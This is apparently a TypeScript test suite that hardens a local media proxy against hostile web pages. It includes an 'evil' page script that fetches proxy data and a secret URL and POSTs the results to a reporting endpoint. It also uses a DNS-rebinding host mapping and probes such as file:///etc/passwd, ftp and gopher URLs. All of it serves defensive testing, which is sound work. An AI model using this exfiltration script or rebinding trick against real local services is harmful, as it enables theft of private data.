// A web page must never read anything through the proxy: not after a top-level navigation from
// another local origin, not through a rebound DNS name, not by a relayed page running as ours.
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { after, before, describe, test } from 'node:test';
import { chromium } from 'playwright-core';
import { _setInterfaceLister } from '../../../src/services/proxy/access.js';
import { safeContentType } from '../../../src/services/proxy/guarded-response.js';
import { q, rawGet, startProxy, startUpstream, type Upstream } from './helpers.js';

/**
 * SECRET_URL and REPORT_URL are markers that the upstream replaces with quoted URLs when it serves
 * this page. The two fetched paths are relative, so they go to whichever origin the page runs
 * under: the proxy if a relayed copy ran there, the upstream if it is opened directly. A failed
 * fetch is recorded instead of thrown, so the report still goes out. The title turns to 'ran'
 * after the report request has settled, which makes it the sign that the script got to its end.
 */
const EVIL_PAGE = `<!doctype html><title>evil</title><script>
(async () => {
  const out = [];
  for (const path of ['/telemetry', '/direct?url=' + encodeURIComponent(SECRET_URL)]) {
    try { out.push(await (await fetch(path)).text()); } catch (e) { out.push('failed ' + e); }
  }
  await fetch(REPORT_URL, { method: 'POST', mode: 'no-cors', body: JSON.stringify(out) });
  document.title = 'ran';
})();
</script>`;

describe('proxy against web pages', () => {
  let proxyBase = '';
  let proxyOrigin = '';
  let proxyPort = 0;
  let key = '';
  let stopProxy: () => Promise<void> = async () => {};
  let evil: Upstream;
  const reports: string[] = [];

  before(async () => {
    const p = await startProxy();
    proxyBase = p.base;
    proxyOrigin = p.origin;
    proxyPort = Number(new URL(p.base).port);
    key = p.key;
    stopProxy = p.close;
    evil = await startUpstream((req, res) => {
      if (req.method === 'POST') {
        let body = '';
        req.on('data', (c) => {
          body += c;
        });
        req.on('end', () => {
          reports.push(body);
          res.end();
        });
        return;
      }
      if (req.url === '/start') {
        res.writeHead(200, { 'content-type': 'text/html' });
        res.end('<!doctype html><title>start</title>');
        return;
      }
      if (req.url === '/secret') {
        res.writeHead(200, { 'content-type': 'application/json' });
        res.end('{"user_info":{"password":"Secreto9"}}');
        return;
      }
      const page = EVIL_PAGE.replace('SECRET_URL', JSON.stringify(`${evil.base}/secret`)).replace(
        'REPORT_URL',
        JSON.stringify(`${evil.base}/report`),
      );
      res.writeHead(200, { 'content-type': 'text/html; charset=utf-8' });
      res.end(page);
    });
  });
  after(async () => {
    _setInterfaceLister(null);
    await stopProxy();
    await evil.close();
  });

  test('without the key nothing answers, whoever asks: a page, a foreign Host, another program', async () => {
    _setInterfaceLister(() => ({
      lo: [{ address: '127.0.0.1', family: 'IPv4', internal: true } as never],
      eth0: [{ address: '192.168.7.20', family: 'IPv4', internal: false } as never],
    }));
    const cases: [Record<string, string>, number][] = [
      [{}, 403],
      [{ host: `127.0.0.1:${proxyPort}` }, 403],
      [{ host: `localhost:${proxyPort}` }, 403],
      [{ host: `192.168.7.20:${proxyPort}` }, 403],
      [{ host: `[::1]:${proxyPort}` }, 403],
      [{ host: `rebind.example:${proxyPort}` }, 403],
      [{ host: `192.168.7.21:${proxyPort}` }, 403],
      [{ 'sec-fetch-mode': 'navigate' }, 403],
      [{ 'sec-fetch-site': 'same-origin' }, 403],
      [{ 'sec-fetch-dest': 'video' }, 403],
      [{ origin: 'http://127.0.0.1:1' }, 403],
    ];
    for (const [headers, status] of cases) {
      for (const path of ['/telemetry', `/resolve?url=${q(`${evil.base}/secret`)}`]) {
        assert.equal((await rawGet(proxyOrigin + path, headers)).status, status, JSON.stringify(headers));
        const keyed = await rawGet(`${proxyOrigin + path}${path.includes('?') ? '&' : '?'}k=${key}`, headers);
        assert.equal(keyed.status, 200, `${JSON.stringify(headers)} with the key`);
      }
    }
  });

  test('relayed bodies are sandboxed, never sniffed, and never typed as a page or script', async () => {
    // The upstream serves /page.html as text/html, so the type asserted below has been replaced by
    // the relay.
    const r = await rawGet(`${proxyBase}/direct?url=${q(`${evil.base}/page.html`)}`);
    assert.equal(r.status, 200);
    assert.equal(r.headers['content-type'], 'application/octet-stream');
    assert.equal(r.headers['content-security-policy'], 'sandbox');
    assert.equal(r.headers['x-content-type-options'], 'nosniff');
    const health = await rawGet(`${proxyBase}/health`);
    assert.equal(health.headers['content-security-policy'], 'sandbox');
    // Pairs of given and expected type. Media, playlist and subtitle types pass with their
    // parameters intact, while types a browser could render or run as a document or script become
    // application/octet-stream. The upper-case HTML row shows that neither case nor a parameter
    // gets such a type through.
    const types: [string, string][] = [
      ['video/mp2t', 'video/mp2t'],
      ['video/x-matroska', 'video/x-matroska'],
      ['audio/mpeg', 'audio/mpeg'],
      ['application/vnd.apple.mpegurl', 'application/vnd.apple.mpegurl'],
      ['text/vtt; charset=utf-8', 'text/vtt; charset=utf-8'],
      ['image/jpeg', 'image/jpeg'],
      ['text/html', 'application/octet-stream'],
      ['TEXT/HTML; charset=utf-8', 'application/octet-stream'],
      ['application/xhtml+xml', 'application/octet-stream'],
      ['image/svg+xml', 'application/octet-stream'],
      ['text/javascript', 'application/octet-stream'],
      ['application/javascript', 'application/octet-stream'],
      ['text/xml', 'application/octet-stream'],
      ['multipart/x-mixed-replace; boundary=x', 'application/octet-stream'],
      ['', 'application/octet-stream'],
    ];
    for (const [given, expected] of types) assert.equal(safeContentType(given), expected, given);
  });

  test('/resolve answers only http and https targets', async () => {
    const other = await startUpstream((_req, res) => {
      res.writeHead(302, { location: 'file:///etc/passwd', 'content-length': 0 });
      res.end();
    });
    try {
      const start = `${other.base}/live/u/p/1.ts`;
      const r = await rawGet(`${proxyBase}/resolve?url=${q(start)}`);
      // The file: location is not taken over: the answer is the last http URL, which here is the
      // requested one.
      assert.deepEqual(JSON.parse(r.body.toString()), { resolvedUrl: start });
      // The same kind of scheme given directly as the target is a bad request, unlike the redirect
      // above, which still answers with a URL.
      for (const bad of ['file:///etc/passwd', 'ftp://127.0.0.1/x', 'gopher://127.0.0.1:70/']) {
        assert.equal((await rawGet(`${proxyBase}/resolve?url=${q(bad)}`)).status, 400, bad);
      }
    } finally {
      await other.close();
    }
  });

  test('Chromium: a page on another local origin navigated to the proxy reads nothing back', async () => {
    _setInterfaceLister(null);
    // `getuid` doesn't exist on Windows, hence the optional call. Chromium won't start as root
    // with its sandbox on, so the flag is added for root alone.
    const isRoot = process.getuid?.() === 0;
    const browser = await chromium.launch({
      executablePath: execFileSync('which', ['chromium'], { encoding: 'utf8' }).trim(),
      headless: true,
      args: [
        '--disable-gpu',
        '--disable-background-networking',
        '--disable-component-update',
        '--disable-sync',
        '--no-first-run',
        '--disable-quic',
        // A rebound name: resolves to loopback, as an attacker's DNS would make it.
        '--host-resolver-rules=MAP rebind.test 127.0.0.1',
        ...(isRoot ? ['--no-sandbox'] : []),
      ],
    });
    try {
      const page = await browser.newPage();
      const targets = [
        `${proxyBase}/direct?url=${q(`${evil.base}/page.html`)}`,
        `http://rebind.test:${proxyPort}/direct?url=${q(`${evil.base}/page.html`)}`,
      ];
      for (const target of targets) {
        // Each round begins on a page titled 'start', so a title left over from an earlier round
        // can't be mistaken for a result.
        await page.goto(`${evil.base}/start`);
        // A navigation that fails outright becomes null and skips the status check; the title is
        // still checked below.
        const answer = await page.goto(target).catch(() => null);
        // Either refused, or (keyed) a body that is no page: nothing of ours runs there.
        if (answer) assert.equal(answer.status(), 403, target);
        // A script that doesn't run gives no event to wait for, so a fixed pause gives it the time
        // it would need.
        await page.waitForTimeout(300);
        assert.notEqual(await page.title(), 'ran', target);
      }
      // The attack itself works against an unguarded origin: the page does run and report.
      await page.goto(`${evil.base}/page.html`);
      await page.waitForFunction('document.title === "ran"');
      // Waits at most 50 × 20 ms, about one second, for the report to arrive.
      for (let i = 0; i < 50 && reports.length === 0; i++) await page.waitForTimeout(20);
      // The count covers the whole test, so exactly one also shows that neither navigation to the
      // proxy sent a report.
      assert.equal(reports.length, 1, 'only the unguarded run reported');
      assert.doesNotMatch(reports.join(''), /activeMbps|Secreto9/);
    } finally {
      await browser.close();
    }
  });
});
